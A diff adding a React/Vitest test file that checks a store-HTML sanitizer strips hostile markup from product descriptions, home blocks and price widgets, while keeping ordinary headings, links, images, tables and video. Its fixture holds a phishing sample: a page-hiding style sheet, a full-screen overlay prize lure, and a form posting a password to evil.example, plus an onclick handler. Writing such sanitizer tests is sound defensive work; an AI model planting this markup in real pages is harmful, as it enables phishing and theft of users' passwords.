@@ -1,0 +1,49 @@
+import { render } from '@testing-library/react';
+import { describe, expect, it } from 'vitest';
+import { HtmlFragment } from '../screens/product_screen/view/widget/html_fragment';
+import { _generateHtml } from '../screens/home_page/widget/static_content_widget';
+import { PriceWidgetHtml } from '../widgets/price_widget';
+import { sanitizeStoreHtml } from './store_html';
+
+// What a hostile or broken store fragment carries besides scripts: a style sheet that hides the
+// app, an overlay fixed over the whole screen, and a form that asks for the password.
+const overlay =
+  '<style>body { display: none }</style>' +
+  '<div style="position: fixed; inset: 0; z-index: 9999">ربحت جائزة</div>' +
+  '<form action="https://evil.example/steal"><input name="password"><button>ادخل</button></form>' +
+  '<p data-track="1" onclick="alert(1)">نص</p>';
+
+function parsed(html: string): Document {
+  return new DOMParser().parseFromString(html, 'text/html');
+}
+
+function expectInert(root: ParentNode) {
+  expect(root.querySelector('style, form, input, button, script')).toBeNull();
+  expect(root.querySelector('[style*="fixed"]')).toBeNull();
+  expect(root.querySelector('[onclick], [data-track]')).toBeNull();
+  expect(root.textContent).toContain('نص');
+}
+
+describe('store HTML', () => {
+  it.each<[string, () => ParentNode]>([
+    ['a description', () => render(<HtmlFragment html={overlay} />).container],
+    ['a home block', () => parsed(_generateHtml(overlay, '')).body],
+    ['a price', () => render(<PriceWidgetHtml html={overlay} />).container],
+  ])('leaves no style, overlay or form in %s', (_, rendered) => {
+    expectInert(rendered());
+  });
+
+  it('keeps what content pages and descriptions show', () => {
+    const html =
+      '<h2 class="title">الوصف</h2><a href="https://tarvo.example/p">رابط</a>' +
+      '<img src="https://tarvo.example/a.png" alt="صورة" width="100">' +
+      '<table><tr><td colspan="2">خلية</td></tr></table>' +
+      '<video controls src="https://tarvo.example/v.mp4"></video>';
+    const clean = parsed(sanitizeStoreHtml(html)).body;
+    expect(clean.querySelector('h2.title')?.textContent).toBe('الوصف');
+    expect(clean.querySelector('a')?.getAttribute('href')).toBe('https://tarvo.example/p');
+    expect(clean.querySelector('img')?.getAttribute('alt')).toBe('صورة');
+    expect(clean.querySelector('td')?.getAttribute('colspan')).toBe('2');
+    expect(clean.querySelector('video')?.hasAttribute('controls')).toBe(true);
+  });
+});
